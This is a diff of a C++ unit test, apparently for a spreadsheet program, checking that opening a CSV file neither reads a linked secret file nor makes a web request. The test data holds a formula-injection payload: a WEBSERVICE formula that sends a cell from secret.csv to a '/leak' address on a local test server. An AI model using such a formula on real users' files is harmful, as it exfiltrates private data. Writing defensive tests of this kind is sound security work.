@@ -164,12 +164,12 @@ TEST_F(FilesTest, AnOpenedFileConnectsAndReadsLinksOnlyWhenAllowed) {
     MakeFile("secret.csv", "password\n");
     const std::string csv = "=WEBSERVICE(\"" + server.Base() + "/leak?\"&[secret.csv]secret!A1)\n";
     ASSERT_TRUE(NewWorkbook());
-    // The links question is answered No by the opener; the online question
-    // is asked and answered No.
+    // The links question is answered No by the opener, so the linked cell
+    // is an error: the address is that error, and no request is made or
+    // asked for.
     TestClearLog();
-    TestPushAnswer(kModalMessageBox, IDNO);
     ASSERT_EQ(Open("leak.csv", csv), 1);
-    EXPECT_EQ(Messages(), "This workbook gets data from the Internet. Do you want to allow it?|");
+    EXPECT_EQ(Messages(), "");
     EXPECT_LT(FindWorkbookByName(&OpenWorkbooks, u"\\secret.csv"), 0); // not read
     EXPECT_EQ(Text(0, 0), "<not text>");
     // Refused before any request was made: none is under way to arrive late.
